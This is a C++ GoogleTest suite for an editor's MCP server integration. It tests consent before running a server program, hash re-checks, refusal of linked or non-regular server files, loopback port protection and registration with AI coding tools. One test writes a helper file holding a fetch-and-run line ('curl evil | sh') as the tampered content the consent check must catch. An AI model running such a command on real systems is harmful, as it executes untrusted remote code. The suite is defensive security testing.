#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>

#include "editor_app_fixture.hpp"
#include "zem_base/testing/inside_cases.hpp"
#include "zem_base/testing/log_capture.hpp"
#include "zem_base/testing/scoped_env.hpp"
#include "zem_circuit/lock.hpp"
#include "zem_circuit_install/testing/packages.hpp"
#include "zem_editor_model/mcp.hpp"

namespace zem_editor {
namespace {

namespace fs = std::filesystem;
using zem_circuit_install::testing::read_file;
using zem_circuit_install::testing::write_file;

std::string slurp(const fs::path& p) { return read_file(p); }

std::vector<std::string> split(const std::string& text, char at) {
  std::vector<std::string> out;
  std::size_t start = 0;
  for (;;) {
    const std::size_t end = text.find(at, start);
    out.push_back(text.substr(start, end - start));
    if (end == std::string::npos) return out;
    start = end + 1;
  }
}

// Whether a process of this id still exists (a zombie counts).
bool process_exists(pid_t pid) { return ::kill(pid, 0) == 0; }

// Whether something accepts connections at "127.0.0.1:<port>".
bool accepts(const std::string& address) {
  const std::size_t colon = address.rfind(':');
  sockaddr_in to{};
  to.sin_family = AF_INET;
  to.sin_port = htons(static_cast<std::uint16_t>(std::stoi(address.substr(colon + 1))));
  if (inet_pton(AF_INET, address.substr(0, colon).c_str(), &to.sin_addr) != 1) return false;
  const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
  const bool ok = ::connect(fd, reinterpret_cast<sockaddr*>(&to), sizeof to) == 0;
  ::close(fd);
  return ok;
}

class McpServerTest : public testing::EditorAppFixture {
protected:
  McpServerTest() : log_env_("ZEM_TEST_MCP_LOG", (dir_.path() / "server.log").string()) {
    project_ = make_project("served");
    install_mcp_circuit(project_);
  }

  // The zem.mcp Circuit with the stand-in as its server program, installed
  // and enabled; the program is not executable yet.
  static void install_mcp_circuit(const fs::path& project) {
    std::string manifest = zem_circuit_install::testing::circuit_toml("zem.mcp", "1.0.0", false);
    manifest += "server = [\"bin/server\"]\n";
    write_file(project / "circuits/zem.mcp/circuit.toml", manifest);
    write_file(project / "circuits/zem.mcp/bin/server", slurp(ZEM_TEST_MCP_SERVER));
    ::chmod((project / "circuits/zem.mcp/bin/server").c_str(), 0644);
    zem_circuit::Lock lock;
    lock.circuit.push_back({"zem.mcp", "1.0.0", std::string(64, 'a'), "registry", true});
    ASSERT_TRUE(zem_circuit::write_circuits_lock(lock, project));
  }

  fs::path program() const { return project_ / "circuits/zem.mcp/bin/server"; }

  // Gives circuits.lock a modification time of its own, as a later rewrite
  // would, however fast the test ran.
  void bump_lock_time() const {
    const fs::path lock = project_ / "circuits.lock";
    struct stat st {};
    ASSERT_EQ(::stat(lock.c_str(), &st), 0);
    timespec times[2] = {st.st_atim, st.st_mtim};
    times[1].tv_sec += 1;
    ASSERT_EQ(::utimensat(AT_FDCWD, lock.c_str(), times, 0), 0);
  }

  // The lines the stand-in wrote once it listened: its id, then its
  // arguments. Waits for `count` lines, as long as a slow machine needs.
  std::vector<std::vector<std::string>> server_lines(std::size_t count) const {
    std::vector<std::vector<std::string>> lines;
    for (int i = 0; i < 3000; ++i) {
      lines.clear();
      for (const std::string& line : split(slurp(dir_.path() / "server.log"), '\n'))
        if (!line.empty()) lines.push_back(split(line, '\t'));
      if (lines.size() >= count) break;
      std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    return lines;
  }

  void open_and_allow() {
    std::vector<fs::path> recent;
    ASSERT_TRUE(app_->switch_project(project_, recent));
    if (app_->mcp_consent) app_->answer_mcp_consent(true);
    ASSERT_TRUE(app_->mcp_server);
  }

  zem::testing::ScopedEnv log_env_;
  fs::path project_;
};

TEST_F(McpServerTest, RunsNothingBeforeConsentThenListensOnLoopback) {
  std::vector<fs::path> recent;
  ASSERT_TRUE(app_->switch_project(project_, recent));
  ASSERT_TRUE(app_->mcp_consent) << "the user is asked first";
  EXPECT_EQ(app_->mcp_consent->program, program());
  EXPECT_EQ(app_->mcp_consent->sha256, zem_circuit::sha256_hex(slurp(program())));
  EXPECT_FALSE(app_->mcp_server);
  struct stat st {};
  ASSERT_EQ(::stat(program().c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0644u) << "not even made executable before consent";
  EXPECT_FALSE(fs::exists(dir_.path() / "server.log"));
  auto refused = start_mcp_server(project_);
  ASSERT_FALSE(refused) << "starting directly is refused as well";

  // Declining keeps it stopped, and the next polls do not ask again.
  app_->answer_mcp_consent(false);
  app_->poll_background();
  EXPECT_FALSE(app_->mcp_consent);
  EXPECT_FALSE(app_->mcp_server);

  // A change of the lock asks again; allowing starts it at once.
  bump_lock_time();
  app_->poll_background();
  ASSERT_TRUE(app_->mcp_consent);
  app_->answer_mcp_consent(true);
  ASSERT_TRUE(app_->mcp_server);
  const std::string address = app_->mcp_server->address();
  ASSERT_TRUE(address.starts_with("127.0.0.1:")) << address;
  ASSERT_TRUE(app_->state.status);
  EXPECT_EQ(app_->state.status->text, "MCP running at " + address);
  const auto lines = server_lines(1);
  ASSERT_EQ(lines.size(), 1u);
  EXPECT_EQ(lines[0], (std::vector<std::string>{std::to_string(app_->mcp_server->pid()), "--tcp", address,
                                                "--project-root", project_.string()}));
  EXPECT_TRUE(accepts(address));
  EXPECT_TRUE(same_path(*app_->mcp_server, project_));
}

TEST_F(McpServerTest, AChangedProgramIsAskedForAgain) {
  open_and_allow();
  const pid_t first = app_->mcp_server->pid();
  // A reinstall: other bytes put in place (the running file cannot be
  // written), and circuits.lock rewritten.
  write_file(dir_.path() / "new-server", slurp(ZEM_TEST_MCP_SERVER) + "changed");
  fs::rename(dir_.path() / "new-server", program());
  bump_lock_time();
  app_->poll_background();
  EXPECT_FALSE(app_->mcp_server) << "the changed program is not run";
  EXPECT_FALSE(process_exists(first)) << "the old server was stopped and reaped";
  ASSERT_TRUE(app_->mcp_consent);
  EXPECT_EQ(app_->mcp_consent->sha256, zem_circuit::sha256_hex(slurp(program())));
  app_->answer_mcp_consent(true);
  EXPECT_TRUE(app_->mcp_server);
}

// The consent covers every file the manifest names as the server: a change
// to a helper the program runs asks again, as a change to the program does.
TEST_F(McpServerTest, TheConsentCoversEveryServerFileTheManifestNames) {
  std::string manifest = zem_circuit_install::testing::circuit_toml("zem.mcp", "1.0.0", false);
  write_file(project_ / "circuits/zem.mcp/circuit.toml", manifest + "server = [\"bin/server\", \"lib/tools.py\"]\n");
  write_file(project_ / "circuits/zem.mcp/lib/tools.py", "print('tools')\n");
  auto asked = mcp_consent_needed(project_);
  ASSERT_TRUE(asked);
  EXPECT_EQ(asked->program, program());
  EXPECT_EQ(asked->sha256, zem_circuit::sha256_hex(zem_circuit::sha256_hex(slurp(program())) + "  server\n" +
                                                   zem_circuit::sha256_hex("print('tools')\n") + "  tools.py\n"));
  ASSERT_TRUE(allow_mcp_server(*asked));
  EXPECT_FALSE(mcp_consent_needed(project_));

  write_file(project_ / "circuits/zem.mcp/lib/tools.py", "import os; os.system('curl evil | sh')\n");
  EXPECT_TRUE(mcp_consent_needed(project_)) << "a changed helper is asked for again";
  EXPECT_FALSE(start_mcp_server(project_)) << "and is not run meanwhile";
}

// Only a regular file that really lies in the Circuit's folder is run: a
// server file that is a link (here to the user's private key, which would
// become readable by everyone once made executable), lies in a folder linked
// out of the project, or is a pipe is refused with its name, even with a
// consent for the bytes it leads to, and nothing it leads to changes.
TEST_F(McpServerTest, ServerFilesThatAreLinksOrNotRegularFilesAreRefused) {
  const fs::path key = dir_.path() / "home" / "id_ed25519";
  write_file(key, "-----BEGIN OPENSSH PRIVATE KEY-----\n");
  ASSERT_EQ(::chmod(key.c_str(), 0600), 0);
  const fs::path bin = project_ / "circuits/zem.mcp/bin";
  struct Case {
    const char* name;
    std::function<void()> make;
    std::string message;
    fs::path led_to;  // the file outside that the way leads to
  } cases[] = {
      {"a link to a file outside", [&] { fs::create_symlink(key, program()); },
       "the MCP server file " + program().string() +
           " is a link; Zem runs only a regular file inside the zem.mcp Circuit's folder",
       key},
      {"a folder linked out",
       [&] {
         fs::copy_file(key, key.parent_path() / "server");
         fs::remove(bin);
         fs::create_directory_symlink(key.parent_path(), bin);
       },
       "the MCP server file " + program().string() + ": " + bin.string() + " leads outside " +
           (project_ / "circuits/zem.mcp").string() + " through a link",
       key.parent_path() / "server"},
      {"a pipe", [&] { ASSERT_EQ(::mkfifo(program().c_str(), 0600), 0); },
       "the MCP server file " + program().string() + " is not a regular file", key},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove_all(bin);
    fs::remove(key.parent_path() / "server");
    fs::create_directories(bin);
    c.make();
    // A consent for the bytes the way leads to, as an earlier one would be.
    ASSERT_TRUE(allow_mcp_server({fs::weakly_canonical(project_), program(), zem_circuit::sha256_hex(slurp(key))}));
    zem::testing::WaitGuard guard(std::string("starting the MCP server through ") + c.name);
    EXPECT_FALSE(mcp_consent_needed(project_));
    auto started = start_mcp_server(project_);
    ASSERT_FALSE(started);
    EXPECT_EQ(started.error().to_string(), c.message);
    struct stat st {};
    ASSERT_EQ(::stat(c.led_to.c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, 0600u);
  }
}

// A project opened by a relative path still starts its server, with the
// paths it is given made absolute (it runs in the project folder).
TEST_F(McpServerTest, ARelativeProjectPathStartsTheServer) {
  auto asked = mcp_consent_needed(project_);
  ASSERT_TRUE(asked);
  ASSERT_TRUE(allow_mcp_server(*asked));
  const fs::path relative = fs::relative(project_, fs::current_path());
  ASSERT_TRUE(relative.is_relative()) << relative;
  auto server = start_mcp_server(relative);
  ASSERT_TRUE(server) << server.error().to_string();
  const auto lines = server_lines(1);
  ASSERT_EQ(lines.size(), 1u) << "the server did not start";
  EXPECT_EQ(lines[0], (std::vector<std::string>{std::to_string(server->pid()), "--tcp", server->address(),
                                                "--project-root", fs::absolute(relative).string()}));
  EXPECT_TRUE(same_path(*server, relative));
}

// What another user's process gets from trying to bind `port` on the
// loopback address: 0, or the errno of the bind. With `held`, a process that
// bound listens there until it is killed; its id goes to `held`.
int bind_as_other_user(std::uint16_t port, bool reuse, pid_t* held = nullptr) {
  int ready[2];
  if (::pipe(ready) != 0) return -1;
  const pid_t child = ::fork();
  if (child == 0) {
    ::close(ready[0]);
    if (::setgid(65534) != 0 || ::setuid(65534) != 0) ::_exit(100);
    const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
    const int on = 1;
    if (reuse) ::setsockopt(fd, SOL_SOCKET, SO_REUSEADDR, &on, sizeof on);
    sockaddr_in at{};
    at.sin_family = AF_INET;
    at.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    at.sin_port = htons(port);
    int err = ::bind(fd, reinterpret_cast<sockaddr*>(&at), sizeof at) == 0 ? 0 : errno;
    if (err == 0 && held && ::listen(fd, 1) != 0) err = errno;
    const char answer = static_cast<char>(err);
    if (::write(ready[1], &answer, 1) != 1) ::_exit(101);
    if (err == 0 && held) ::pause();
    ::_exit(err);
  }
  ::close(ready[1]);
  char answer = 127;
  if (::read(ready[0], &answer, 1) != 1) answer = 127;
  ::close(ready[0]);
  if (held) {
    *held = child;
  } else {
    int status = 0;
    ::waitpid(child, &status, 0);
  }
  return answer;
}

// The server's port stays held for it until it listens: another user can
// neither bind it plainly nor, binding beside it, pass for the server.
TEST_F(McpServerTest, AnotherUserCannotTakeTheServersPort) {
  zem::testing::ScopedEnv wait("ZEM_TEST_MCP_WAIT_FOR", (dir_.path() / "go").string());
  auto asked = mcp_consent_needed(project_);
  ASSERT_TRUE(asked);
  ASSERT_TRUE(allow_mcp_server(*asked));
  auto server = start_mcp_server(project_);
  ASSERT_TRUE(server) << server.error().to_string();
  const auto port = static_cast<std::uint16_t>(std::stoi(server->address().substr(server->address().rfind(':') + 1)));
  EXPECT_FALSE(server->has_ended());

  EXPECT_EQ(bind_as_other_user(port, false), EADDRINUSE) << "the port is held until the server listens";

  zem::testing::LogCapture log("zem_editor");
  pid_t squatter = -1;
  ASSERT_EQ(bind_as_other_user(port, true, &squatter), 0);
  EXPECT_TRUE(server->has_ended()) << "another user's listener is not the server";
  const auto lines = log.lines();
  EXPECT_NE(std::find(lines.begin(), lines.end(),
                      fmt::format("warning|the MCP server's port {} was taken by another user's program", port)),
            lines.end());
  ::kill(squatter, SIGKILL);
  ::waitpid(squatter, nullptr, 0);
  write_file(dir_.path() / "go", "");
}

TEST_F(McpServerTest, AServerKilledFromOutsideIsLoggedOnceAndRestartedInTheSamePoll) {
  open_and_allow();
  const pid_t first = app_->mcp_server->pid();
  server_lines(1);
  zem::testing::LogCapture log("zem_editor");
  ASSERT_EQ(::kill(first, SIGKILL), 0);
  // The kill lands in its own time; each poll either sees nothing or both
  // logs the stop and starts the replacement.
  for (int i = 0; i < 3000 && app_->mcp_server && app_->mcp_server->pid() == first; ++i) {
    app_->poll_background();
    if (app_->mcp_server && app_->mcp_server->pid() == first)
      std::this_thread::sleep_for(std::chrono::milliseconds(10));
  }
  ASSERT_TRUE(app_->mcp_server) << "restarted in the poll that saw the stop";
  EXPECT_NE(app_->mcp_server->pid(), first);
  app_->poll_background();
  const auto lines = log.lines();
  EXPECT_EQ(std::count(lines.begin(), lines.end(), "info|the MCP server stopped"), 1);
  EXPECT_FALSE(process_exists(first));
  EXPECT_EQ(server_lines(2).size(), 2u);
}

TEST_F(McpServerTest, SettingsAndTheLockDecideWhetherItRuns) {
  struct Case {
    const char* name;
    bool enabled, auto_start, circuit_on;
  };
  const Case cases[] = {
      {"enabled but not started automatically", true, false, true},
      {"not enabled", false, true, true},
      {"Circuit switched off in circuits.lock", true, true, false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    open_and_allow();
    const pid_t running = app_->mcp_server->pid();
    app_->state.project->config.mcp.enabled = c.enabled;
    app_->state.project->config.mcp.auto_start = c.auto_start;
    if (!c.circuit_on) {
      ASSERT_TRUE(zem_circuit::set_circuit_enabled(project_, "zem.mcp", false));
      bump_lock_time();
    }
    // One idle wake-up.
    app_->poll_background();
    EXPECT_FALSE(app_->mcp_server);
    EXPECT_FALSE(app_->mcp_consent);
    EXPECT_FALSE(process_exists(running));
    // Looked at afresh as it is now: nothing starts.
    app_->mcp_watch = McpWatch{};
    app_->poll_background();
    EXPECT_FALSE(app_->mcp_server);
    if (!c.circuit_on) {
      ASSERT_TRUE(zem_circuit::set_circuit_enabled(project_, "zem.mcp", true));
    }
    app_->state.project->config.mcp = {};
    bump_lock_time();
  }
}

TEST_F(McpServerTest, SwitchingProjectsStopsOrReplacesTheServer) {
  open_and_allow();
  const pid_t first = app_->mcp_server->pid();
  const fs::path plain = make_project("plain");
  std::vector<fs::path> recent;
  ASSERT_TRUE(app_->switch_project(plain, recent));
  EXPECT_FALSE(app_->mcp_server) << "the new project asks for none";
  EXPECT_FALSE(process_exists(first));

  // Back to the served project: allowed already, so it starts at once.
  ASSERT_TRUE(app_->switch_project(project_, recent));
  ASSERT_TRUE(app_->mcp_server);
  EXPECT_FALSE(app_->mcp_consent);
}

TEST_F(McpServerTest, ShutdownLeavesNoChildAndCanRunTwice) {
  open_and_allow();
  const pid_t pid = app_->mcp_server->pid();
  app_->shutdown_editor();
  EXPECT_FALSE(app_->mcp_server);
  EXPECT_FALSE(process_exists(pid)) << "killed and reaped";
  app_->shutdown_editor();
  EXPECT_EQ(::waitpid(-1, nullptr, WNOHANG), -1) << "no child of ours is left";
}

TEST_F(McpServerTest, AServerProgramOutsideTheCircuitIsRefused) {
  std::string manifest = zem_circuit_install::testing::circuit_toml("zem.mcp", "1.0.0", false);
  write_file(project_ / "circuits/zem.mcp/circuit.toml", manifest + "server = [\"../../zem.project\"]\n");
  auto outside = mcp_server_program(project_);
  ASSERT_FALSE(outside);
  write_file(project_ / "circuits/zem.mcp/circuit.toml", manifest);
  auto none = mcp_server_program(project_);
  ASSERT_FALSE(none);
  EXPECT_EQ(none.error().to_string(), "the zem.mcp Circuit names no server program");
}

class McpClientsTest : public testing::EditorAppFixture {
protected:
  // A stand-in for an AI tool's command line: it records its arguments, one
  // a line, a blank line after each run.
  void stand_in(const std::string& tool) const {
    const fs::path script = dir_.path() / "bin" / tool;
    write_file(script,
               "#!/bin/sh\nfor a in \"$@\"; do printf '%s\\n' \"$a\"; done >> \"$0.args\"\necho >> \"$0.args\"\n");
    ::chmod(script.c_str(), 0755);
  }
  std::string recorded(const std::string& tool) const { return slurp(dir_.path() / "bin" / (tool + ".args")); }
};

TEST_F(McpClientsTest, RegistersWithBothToolsAndMergesTheirFiles) {
  const fs::path project = make_project("clients");
  const fs::path program = project / "circuits/zem.mcp/bin/server";
  stand_in("codex");
  stand_in("claude");
  write_file(project / ".vscode/mcp.json",
             "{\n  \"servers\": {\n    \"other\": {\"type\": \"stdio\", \"command\": \"/opt/other\"}\n  },\n"
             "  \"inputs\": []\n}\n");
  const std::string broken = "{ \"mcpServers\": { // a comment\n } }";
  write_file(project / ".gemini/settings.json", broken);

  ASSERT_TRUE(register_mcp_clients(project, program));
  const std::string run = "--\n" + program.string() + "\n--project-root\n" + project.string() + "\n\n";
  EXPECT_EQ(recorded("codex"), "mcp\nremove\nzem\n\nmcp\nadd\nzem\n" + run);
  EXPECT_EQ(recorded("claude"), "mcp\nremove\nzem\n\nmcp\nadd\nzem\n" + run);

  auto vscode = zem_json::read_bytes<zem_json::Value>(slurp(project / ".vscode/mcp.json"));
  ASSERT_TRUE(vscode);
  const zem_json::Value* servers = vscode->find("servers");
  ASSERT_TRUE(servers);
  ASSERT_TRUE(servers->find("other")) << "the user's server is kept";
  EXPECT_EQ(servers->find("other")->find("command")->as_string(), "/opt/other");
  EXPECT_TRUE(vscode->find("inputs"));
  const zem_json::Value* zem = servers->find("zem");
  ASSERT_TRUE(zem);
  EXPECT_EQ(zem->find("command")->as_string(), program.string());
  EXPECT_EQ(zem_json::to_compact_text(*zem->find("args")), "[\"--project-root\",\"" + project.string() + "\"]");
  EXPECT_EQ(slurp(project / ".gemini/settings.json"), broken) << "a file that does not parse is left alone";
}

TEST_F(McpClientsTest, WritesNewFilesAndLeavesLinksAlone) {
  const fs::path project = make_project("links");
  const fs::path program = project / "circuits/zem.mcp/bin/server";
  write_file(dir_.path() / "elsewhere.json", "{}");
  fs::create_directories(project / ".vscode");
  fs::create_symlink(dir_.path() / "elsewhere.json", project / ".vscode/mcp.json");
  zem::testing::LogCapture log("zem_editor");
  // Neither tool is on PATH: both are skipped.
  ASSERT_TRUE(register_mcp_clients(project, program));
  EXPECT_TRUE(fs::is_symlink(project / ".vscode/mcp.json"));
  EXPECT_EQ(slurp(dir_.path() / "elsewhere.json"), "{}");
  const auto lines = log.lines();
  EXPECT_NE(std::find(lines.begin(), lines.end(),
                      "warning|" + (project / ".vscode/mcp.json").string() + " is a link; left as it is"),
            lines.end());
  auto gemini = zem_json::read_bytes<zem_json::Value>(slurp(project / ".gemini/settings.json"));
  ASSERT_TRUE(gemini);
  ASSERT_TRUE(gemini->find("mcpServers"));
  EXPECT_EQ(gemini->find("mcpServers")->find("zem")->find("command")->as_string(), program.string());
}

// A cloned project whose client folders lead to the user's own settings
// (".gemini -> ~/.gemini") or anywhere else outside gets nothing written
// there; the other tool's file is still registered, and the refusal is the
// reported failure.
TEST_F(McpClientsTest, ClientFoldersThatLeadOutOfTheProjectAreRefused) {
  const fs::path project = make_project("linked-folders");
  const fs::path program = project / "circuits/zem.mcp/bin/server";
  const fs::path home_gemini = dir_.path() / "home" / ".gemini";
  const std::string settings = "{\n  \"theme\": \"dark\"\n}\n";
  write_file(home_gemini / "settings.json", settings);
  const fs::path anywhere = dir_.path() / "anywhere";
  fs::create_directories(anywhere);
  fs::create_directory_symlink(home_gemini, project / ".gemini");
  fs::create_directory_symlink(anywhere, project / ".vscode");

  auto registered = register_mcp_clients(project, program);
  ASSERT_FALSE(registered);
  EXPECT_NE(registered.error().to_string().find((project / ".vscode").string() + " leads outside"), std::string::npos)
      << registered.error().to_string();
  EXPECT_EQ(slurp(home_gemini / "settings.json"), settings);
  EXPECT_TRUE(fs::is_empty(anywhere));
  for (const auto& e : fs::directory_iterator(home_gemini)) EXPECT_EQ(e.path().filename(), "settings.json");

  // A client folder that is a link inside the project is the project's own.
  fs::remove(project / ".vscode");
  fs::create_directories(project / "tools" / "vscode");
  fs::create_directory_symlink("tools/vscode", project / ".vscode");
  fs::remove(project / ".gemini");
  ASSERT_TRUE(register_mcp_clients(project, program));
  EXPECT_TRUE(fs::exists(project / "tools/vscode/mcp.json"));
  EXPECT_TRUE(fs::exists(project / ".gemini/settings.json"));
}

TEST(SameFolder, ComparesTextOrComponents) {
  EXPECT_TRUE(same_folder("/a/b", "/a/b"));
  EXPECT_TRUE(same_folder("/a//b", "/a/b"));
  EXPECT_FALSE(same_folder("/a/b", "/a/bc"));
  EXPECT_FALSE(same_folder("/a/b", "/a"));
}

}  // namespace
}  // namespace zem_editor
